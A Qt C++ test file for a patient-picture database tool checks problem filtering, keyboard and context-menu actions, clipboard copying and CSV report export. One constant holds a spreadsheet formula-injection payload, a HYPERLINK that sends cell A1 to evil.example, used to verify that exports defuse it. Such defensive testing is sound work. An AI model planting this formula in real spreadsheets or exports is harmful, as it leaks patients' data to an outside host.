// The problems at a glance and the report, through the real window against the real server:
// only the problem rows and every row again, next and previous problem, sorting by verdict,
// each from the keyboard and from the grid's context menu; the rows copied with their
// verdict; the picture report written as CSV and read back by another program's CSV reader,
// Thai, quotes, commas and line breaks intact.
#include <QAbstractButton>
#include <QApplication>
#include <QClipboard>
#include <QContextMenuEvent>
#include <QDialogButtonBox>
#include <QFileDialog>
#include <QJsonArray>
#include <QJsonDocument>
#include <QLabel>
#include <QLineEdit>
#include <QMenu>
#include <QProcess>
#include <QPushButton>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

#include "models/PictureDataSource.h"
#include "models/ProblemFilter.h"
#include "tests/support/Files.h"
#include "tests/support/IndependentDecoders.h"
#include "tests/support/SamplePictures.h"
#include "tests/support/TestSupport.h"
#include "tests/support/Window.h"
#include "ui/OrvaneUnit.h"
#include "widgets/PictureListTools.h"
#include "widgets/TDBGrid.h"
#include "widgets/TDBImage.h"

using namespace testing;

namespace {

struct Row
{
    QString hn;
    QString name;
    QByteArray bytes; // null for NULL
    int width = 0;    // 0 for NULL
    int height = 0;
};

QString sqlText(const QString &text)
{
    QString t = text;
    t.replace(QLatin1Char('\\'), QLatin1String("\\\\")).replace(QLatin1Char('\''), QLatin1String("''")).replace(QLatin1Char('\n'), QLatin1String("\\n"));
    return QLatin1Char('\'') + t + QLatin1Char('\'');
}

QString sqlBytes(const QByteArray &bytes)
{
    return bytes.isNull() ? QStringLiteral("NULL") : QStringLiteral("X'%1'").arg(QString::fromLatin1(bytes.toHex()));
}

QString sqlInt(int v)
{
    return v ? QString::number(v) : QStringLiteral("NULL");
}

} // namespace

// A name that a spreadsheet would take for a formula sending the row's first cell away.
const QString kFormula = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"photo\")");

class TestListTools : public QObject
{
    Q_OBJECT
private:
    std::unique_ptr<TFormOrvane> m_form;
    QTemporaryDir m_tmp;
    QList<Row> m_rows;
    QStringList m_problems; // the hn of each problem row, in the list's order
    QByteArray m_damagedPng;

    template<typename T = QWidget>
    T *w(const char *name) const
    {
        return child<T>(m_form.get(), name);
    }
    TDBGrid *grid() const { return w<TDBGrid>("DBGrid1"); }
    PictureListTools *tools(TDBGrid *g) const { return g->findChild<PictureListTools *>(); }
    QStringList shownKeys(TDBGrid *g) const
    {
        QStringList keys;
        for (int r = 0; r < g->model()->rowCount(); ++r)
            keys << g->model()->index(r, 0).data().toString();
        return keys;
    }
    QString current() const { return grid()->model()->index(grid()->currentRow(), 0).data().toString(); }
    void key(int key, Qt::KeyboardModifiers modifiers = {})
    {
        grid()->setFocus();
        QTest::keyClick(grid(), Qt::Key(key), modifiers);
    }
    // A right click on a row, as the window system delivers it: the menu it brings up.
    QMenu *menuAt(TDBGrid *g, int row)
    {
        const QPoint at = g->visualRect(g->model()->index(row, 1)).center();
        QTest::mouseClick(g->viewport(), Qt::RightButton, {}, at);
        QContextMenuEvent event(QContextMenuEvent::Mouse, at, g->viewport()->mapToGlobal(at));
        QApplication::sendEvent(g->viewport(), &event);
        auto *menu = qobject_cast<QMenu *>(QApplication::activePopupWidget());
        if (!menu || !menu->isVisible())
            qFatal("no context menu");
        return menu;
    }
    static QAbstractButton *saveButton(QFileDialog *dialog)
    {
        auto *box = dialog->findChild<QDialogButtonBox *>();
        if (!box || !box->button(QDialogButtonBox::Save))
            qFatal("the dialog has no Save button");
        return box->button(QDialogButtonBox::Save);
    }
    void choose(QMenu *menu, const char *action)
    {
        for (QAction *a : menu->actions())
            if (a->objectName() == QLatin1String(action)) {
                QTest::mouseClick(menu, Qt::LeftButton, {}, menu->actionGeometry(a).center());
                return;
            }
        qFatal("no %s in the menu", action);
    }

private slots:
    void initTestCase()
    {
        QVERIFY(m_tmp.isValid());
        const QByteArray png = samples::encode(samples::scene(80, 60), "PNG");
        m_damagedPng = png.left(png.size() / 2);
        QVERIFY2(independent::damaged(m_damagedPng, m_tmp.path(), QStringLiteral("cut")), "pngcheck should find it cut");
        QVERIFY(!independent::damaged(png, m_tmp.path(), QStringLiteral("whole")));
        const QByteArray jpeg = samples::encode(samples::scene(64, 48), "JPEG");
        QVERIFY(!independent::damaged(jpeg, m_tmp.path(), QStringLiteral("jpeg")));
        m_rows = {
            {"H01", QStringLiteral("ภาพ \"หน้าตรง\", ซ้าย.png"), png, 80, 60},
            {"H02", QStringLiteral("บรรทัดแรก\nบรรทัดสอง.jpg"), QByteArray(), 0, 0},
            {"H03", QStringLiteral("size.jpg"), jpeg, 100, 100},
            {"H04", QStringLiteral("no stored size.png"), png, 0, 0},
            {"H05", QStringLiteral("a,b.txt"), QByteArray("Patient photo to follow\n"), 0, 0},
            {"H06", QStringLiteral("cut.png"), m_damagedPng, 80, 60},
            {"H07", QStringLiteral("empty.jpg"), QByteArray(""), 0, 0},
            {"H08", QStringLiteral("ok.jpg"), jpeg, 64, 48},
        };
        m_problems = {"H02", "H03", "H05", "H06", "H07"};
        QStringList statements = {
            QStringLiteral("CREATE TABLE patient (hn VARCHAR(9), pname VARCHAR(25), fname VARCHAR(100), lname VARCHAR(100))"),
            QStringLiteral("CREATE TABLE patient_image (hn VARCHAR(9), image_name VARCHAR(150), image LONGBLOB, width INT, "
                           "height INT, capture_date DATE)"),
            QStringLiteral("CREATE TABLE person_image (person_id INT, photo LONGBLOB, image_name VARCHAR(150), note TEXT)"),
            QStringLiteral("INSERT INTO person_image VALUES (7, %1, 'คน.png', 'x\\ty'), (8, NULL, NULL, NULL), (9, NULL, %2, NULL)")
                .arg(sqlBytes(png), sqlText(kFormula)),
        };
        for (const Row &r : m_rows)
            statements << QStringLiteral("INSERT INTO patient_image VALUES ('%1', %2, %3, %4, %5, '2024-01-02')")
                              .arg(r.hn, sqlText(r.name), sqlBytes(r.bytes), sqlInt(r.width), sqlInt(r.height));
        makeDatabase(QStringLiteral("listtools"), statements);
    }
    void init()
    {
        m_form = std::make_unique<TFormOrvane>();
        m_form->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_form.get()));
        w<QLineEdit>("txtServer")->setText(QStringLiteral("127.0.0.1"));
        w<QLineEdit>("txtPort")->setText(QString::number(TestDb::get().port));
        w<QLineEdit>("txtDatabase")->setText(QStringLiteral("listtools"));
        QCOMPARE(closingBoxes([this] { w<QPushButton>("Button1")->click(); }).value(0).text, QStringLiteral("Show Done"));
        for (const char *g : {"DBGrid1", "DBGrid2"})
            QVERIFY(waitForCheck(w<TDBGrid>(g)));
        QCOMPARE(shownKeys(grid()).size(), m_rows.size());
        // Shortcuts go to the active window only, which the closed box was.
        QApplication::setActiveWindow(m_form.get());
        QVERIFY(QTest::qWaitForWindowActive(m_form.get()));
    }
    void cleanup() { m_form.reset(); }

    void onlyProblemsFromTheKeyboard()
    {
        auto *count = w<QLabel>("lblCount1");
        const QString caption = count->text();
        QCOMPARE(caption, QStringLiteral("จำนวนรูปภาพ Patient :8"));
        auto *corner = grid()->findChild<QAbstractButton *>(QString(), Qt::FindDirectChildrenOnly);
        QVERIFY(corner);
        key(Qt::Key_F7);
        QVERIFY(grid()->problemsOnly());
        QCOMPARE(shownKeys(grid()), m_problems);
        // The count stays the list's; the state shows in the corner and the count's tool tip.
        QCOMPARE(count->text(), caption);
        const QString says = QStringLiteral("Showing only the 5 rows whose picture is a problem (F7 shows every row)");
        QVERIFY2(count->toolTip().endsWith(QLatin1Char('\n') + says), qPrintable(count->toolTip()));
        QCOMPARE(corner->toolTip(), says);
        QVERIFY(tools(grid())->problemsOnlyAction()->isChecked());
        // The picture view and a double click follow the filtered rows.
        grid()->setCurrentIndex(grid()->model()->index(3, 1));
        QCOMPARE(current(), QStringLiteral("H06"));
        QTRY_COMPARE(w<TDBImage>("DBImage1")->message(), QStringLiteral("Damaged picture"));
        QCOMPARE(grid()->model()->index(3, 0).data(PictureKeyRole).toString(), QStringLiteral("hn H06"));

        key(Qt::Key_F7);
        QVERIFY(!grid()->problemsOnly());
        QCOMPARE(shownKeys(grid()).size(), m_rows.size());
        QCOMPARE(current(), QStringLiteral("H06"));
        QVERIFY(!count->toolTip().contains(QStringLiteral("Showing only")));
        QVERIFY(corner->toolTip().isEmpty());
        // The other list is its own.
        QVERIFY(!w<TDBGrid>("DBGrid2")->problemsOnly());
    }

    void nextAndPreviousProblem()
    {
        grid()->setCurrentIndex(grid()->model()->index(0, 0));
        QStringList visited;
        for (int i = 0; i < 6; ++i) {
            key(Qt::Key_F8);
            visited << current();
        }
        // The last problem is as far as it goes.
        QCOMPARE(visited, m_problems + QStringList{"H07"});
        key(Qt::Key_F8, Qt::ShiftModifier);
        QCOMPARE(current(), QStringLiteral("H06"));
        key(Qt::Key_F8, Qt::ShiftModifier);
        key(Qt::Key_F8, Qt::ShiftModifier);
        QCOMPARE(current(), QStringLiteral("H03"));
        key(Qt::Key_F8, Qt::ShiftModifier);
        key(Qt::Key_F8, Qt::ShiftModifier);
        QCOMPARE(current(), QStringLiteral("H02"));
    }

    void sortByVerdictFromTheKeyboard()
    {
        key(Qt::Key_F7, Qt::ShiftModifier);
        QVERIFY(grid()->sortedByVerdict());
        // Damaged, not a picture, stored size differs, empty, NULL, then the fine ones in order.
        QCOMPARE(shownKeys(grid()), QStringList({"H06", "H05", "H03", "H07", "H02", "H01", "H04", "H08"}));
        QVERIFY(w<QLabel>("lblCount1")->toolTip().contains(QStringLiteral("Sorted by picture verdict, worst first")));
        // Sorted and filtered at once.
        key(Qt::Key_F7);
        QCOMPARE(shownKeys(grid()), QStringList({"H06", "H05", "H03", "H07", "H02"}));
        key(Qt::Key_F7);
        key(Qt::Key_F7, Qt::ShiftModifier);
        QCOMPARE(shownKeys(grid()), QStringList({"H01", "H02", "H03", "H04", "H05", "H06", "H07", "H08"}));
    }

    void everythingFromTheContextMenu()
    {
        choose(menuAt(grid(), 0), "actProblemsOnly");
        QVERIFY(grid()->problemsOnly());
        QCOMPARE(shownKeys(grid()), m_problems);
        QVERIFY(tools(grid())->problemsOnlyAction()->isChecked());

        QMenu *menu = menuAt(grid(), 1);
        QCOMPARE(current(), QStringLiteral("H03"));
        choose(menu, "actNextProblem");
        QCOMPARE(current(), QStringLiteral("H05"));
        choose(menuAt(grid(), 2), "actPreviousProblem");
        QCOMPARE(current(), QStringLiteral("H03"));

        choose(menuAt(grid(), 0), "actSortByVerdict");
        QCOMPARE(shownKeys(grid()), QStringList({"H06", "H05", "H03", "H07", "H02"}));
        choose(menuAt(grid(), 0), "actProblemsOnly");
        QVERIFY(!grid()->problemsOnly());
        QCOMPARE(shownKeys(grid()).size(), m_rows.size());
        choose(menuAt(grid(), 0), "actSortByVerdict");
        QVERIFY(!grid()->sortedByVerdict());
        QCOMPARE(shownKeys(grid()).first(), QStringLiteral("H01"));
    }

    void copiedRowsCarryTheVerdict()
    {
        QApplication::clipboard()->clear();
        grid()->setCurrentIndex(grid()->model()->index(2, 0));
        key(Qt::Key_C, Qt::ControlModifier);
        QStringList lines = QApplication::clipboard()->text().split(QLatin1Char('\n'));
        QCOMPARE(lines.size(), 3);
        QCOMPARE(lines[0], QStringLiteral("hn\tfullname\timage\timage_name\twidth\theight\tcapture_date\tverdict\treason"));
        QCOMPARE(lines[1].split(QLatin1Char('\t')),
                 QStringList({"H03", "", QStringLiteral("JPEG 64 × 48, ") + pictures::sizeText(m_rows[2].bytes.size()),
                              "size.jpg", "100", "100", "2024-01-02", "stored size differs",
                              "The stored width × height, 100 × 100, differ from the picture's own 64 × 48"}));
        QVERIFY(lines[2].isEmpty());

        // From the menu; a line break in a value becomes a space.
        choose(menuAt(grid(), 1), "actCopyRows");
        lines = QApplication::clipboard()->text().split(QLatin1Char('\n'));
        QCOMPARE(lines[1].split(QLatin1Char('\t')).mid(3, 1), QStringList({QStringLiteral("บรรทัดแรก บรรทัดสอง.jpg")}));
        QCOMPARE(lines[1].split(QLatin1Char('\t')).mid(7, 1), QStringList({QStringLiteral("NULL")}));
    }

    void reportReadBackByAnotherCsvReader()
    {
        grid()->setFocus();
        key(Qt::Key_E, Qt::ControlModifier);
        auto *dialog = m_form->findChild<QFileDialog *>(QStringLiteral("reportDialog"));
        QVERIFY(dialog && dialog->isVisible());
        QCOMPARE(QFileInfo(dialog->selectedFiles().value(0)).fileName(), QStringLiteral("patient_image pictures.csv"));
        const QString path = m_tmp.filePath(QStringLiteral("ผู้ป่วย report.csv"));
        QSignalSpy written(tools(grid()), &PictureListTools::reportWritten);
        dialog->selectFile(path);
        saveButton(dialog)->click();
        QVERIFY(written.wait(30000));
        QCOMPARE(written.first().value(0).toString(), path);
        QVERIFY(written.first().value(1).toBool());

        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        const QByteArray raw = file.readAll();
        QVERIFY(raw.startsWith("\xEF\xBB\xBF"));
        // Every record ends in CR LF; the line break inside a quoted name stays a bare LF.
        QCOMPARE(raw.count("\r\n"), m_rows.size() + 1);
        QVERIFY(raw.endsWith("\r\n"));

        const QList<QStringList> records = readCsvWithPython(path);
        QCOMPARE(records.size(), m_rows.size() + 1);
        QCOMPARE(records[0], QStringList({"hn", "image_name", "verdict", "reason", "format", "width", "height", "stored width",
                                          "stored height", "bytes"}));
        const QStringList verdicts = {"fine", "NULL", "stored size differs", "fine", "not a picture", "damaged", "empty", "fine"};
        const QStringList formats = {"PNG", "", "JPEG", "PNG", "", "PNG", "", "JPEG"};
        for (int i = 0; i < m_rows.size(); ++i) {
            const Row &row = m_rows[i];
            const QStringList &f = records[i + 1];
            QCOMPARE(f.size(), 10);
            QCOMPARE(f[0], row.hn);
            QCOMPARE(f[1], row.name);
            QCOMPARE(f[2], verdicts[i]);
            QCOMPARE(f[4], formats[i]);
            QCOMPARE(f[7], row.width ? QString::number(row.width) : QString());
            QCOMPARE(f[8], row.height ? QString::number(row.height) : QString());
            QCOMPARE(f[9], row.bytes.isNull() ? QString() : QString::number(row.bytes.size()));
            QCOMPARE(f[3].isEmpty(), verdicts[i] == QLatin1String("fine"));
        }
        QCOMPARE(records[1].mid(5, 2), QStringList({"80", "60"}));
        QCOMPARE(records[3].mid(5, 2), QStringList({"64", "48"}));
        QVERIFY(records[6][3].startsWith(QStringLiteral("Damaged PNG picture")));
    }

    // The person list's keys: its first column, and image_name where it has one; no stored size.
    void personReportFromTheContextMenu()
    {
        auto *persons = w<TDBGrid>("DBGrid2");
        const QString path = m_tmp.filePath(QStringLiteral("persons.csv"));
        choose(menuAt(persons, 0), "actExportReport");
        auto *dialog = m_form->findChild<QFileDialog *>(QStringLiteral("reportDialog"));
        QVERIFY(dialog && dialog->isVisible());
        QSignalSpy written(tools(persons), &PictureListTools::reportWritten);
        dialog->selectFile(path);
        saveButton(dialog)->click();
        QVERIFY(written.wait(30000));
        const QList<QStringList> records = readCsvWithPython(path);
        QCOMPARE(records.size(), 4);
        QCOMPARE(records[0], QStringList({"person_id", "image_name", "verdict", "reason", "format", "width", "height", "bytes"}));
        QCOMPARE(records[1].mid(0, 3), QStringList({"7", QStringLiteral("คน.png"), "fine"}));
        QCOMPARE(records[2].mid(0, 3), QStringList({"8", "", "NULL"}));
        // The name that would be a formula arrives as text, its value otherwise as it is.
        QCOMPARE(records[3].mid(0, 3), QStringList({"9", QLatin1Char('\'') + kFormula, "NULL"}));
        const QList<QList<SheetCell>> sheet = openInCalc(path);
        QCOMPARE(sheet.size(), 4);
        for (const auto &row : sheet)
            for (const SheetCell &cell : row)
                QVERIFY2(!cell.formula, qPrintable(cell.text));
        QCOMPARE(sheet[3].value(1).text, QLatin1Char('\'') + kFormula);
        // Patient keys: for the owner's eyes only.
        QCOMPARE(QFileInfo(path).permissions() & ~(QFile::ReadUser | QFile::WriteUser), QFile::ReadOwner | QFile::WriteOwner);
    }

    // A full disk: the old report stays as it was, and the box names the system's reason. On
    // /dev/full for everyone; on a small file system of its own, with an old report there,
    // where the test may mount one.
    void reportOnAFullDiskKeepsTheOldOne_data()
    {
        QTest::addColumn<bool>("smallDisk");
        QTest::newRow("/dev/full") << false;
        QTest::newRow("small file system") << true;
    }
    void reportOnAFullDiskKeepsTheOldOne()
    {
        QFETCH(bool, smallDisk);
        std::unique_ptr<SmallDisk> disk;
        QString path = QStringLiteral("/dev/full");
        const QByteArray old = "\xEF\xBB\xBFhn,verdict\r\nH01,fine\r\n";
        if (smallDisk) {
            disk = std::make_unique<SmallDisk>(256 * 1024);
            if (!disk->mounted())
                QSKIP(qPrintable(disk->why()));
            path = disk->filePath(QStringLiteral("report.csv"));
            QFile f(path);
            QVERIFY(f.open(QIODevice::WriteOnly) && f.write(old) == old.size());
            f.close();
            disk->fill();
        }
        QSignalSpy written(tools(grid()), &PictureListTools::reportWritten);
        QList<SeenBox> boxes = closingBoxes([&] {
            tools(grid())->exportReportTo(path);
            QVERIFY(written.wait(30000));
        });
        QVERIFY(!written.first().value(1).toBool());
        QCOMPARE(boxes.size(), 1);
        QCOMPARE(boxes[0].icon, QMessageBox::Critical);
        QCOMPARE(boxes[0].text, QStringLiteral("Cannot write the picture report to \"%1\": No space left on device").arg(path));
        // A device is written to, never replaced by a file of the same name.
        QVERIFY(smallDisk || QFileInfo(QStringLiteral("/dev/full")).isFile() == false);
        if (smallDisk) {
            QFile f(path);
            QVERIFY(f.open(QIODevice::ReadOnly));
            QCOMPARE(f.readAll(), old);
            QCOMPARE(filesIn(QFileInfo(path).path()), QStringList({"filler", "report.csv"}));
        }
    }

    void reportThatCannotBeWrittenSaysWhy()
    {
        const QString path = m_tmp.filePath(QStringLiteral("no-such-folder/report.csv"));
        QSignalSpy written(tools(grid()), &PictureListTools::reportWritten);
        QList<SeenBox> boxes = closingBoxes([&] {
            tools(grid())->exportReportTo(path);
            QVERIFY(written.wait(30000));
        });
        QCOMPARE(boxes.size(), 1);
        QCOMPARE(boxes[0].icon, QMessageBox::Critical);
        QVERIFY2(boxes[0].text.startsWith(QStringLiteral("Cannot write the picture report to \"%1\": ").arg(path)),
                 qPrintable(boxes[0].text));
        QVERIFY(!written.first().value(1).toBool());
        QVERIFY(!QFile::exists(path));
    }
};

QTEST_MAIN(TestListTools)
#include "tst_listtools.moc"
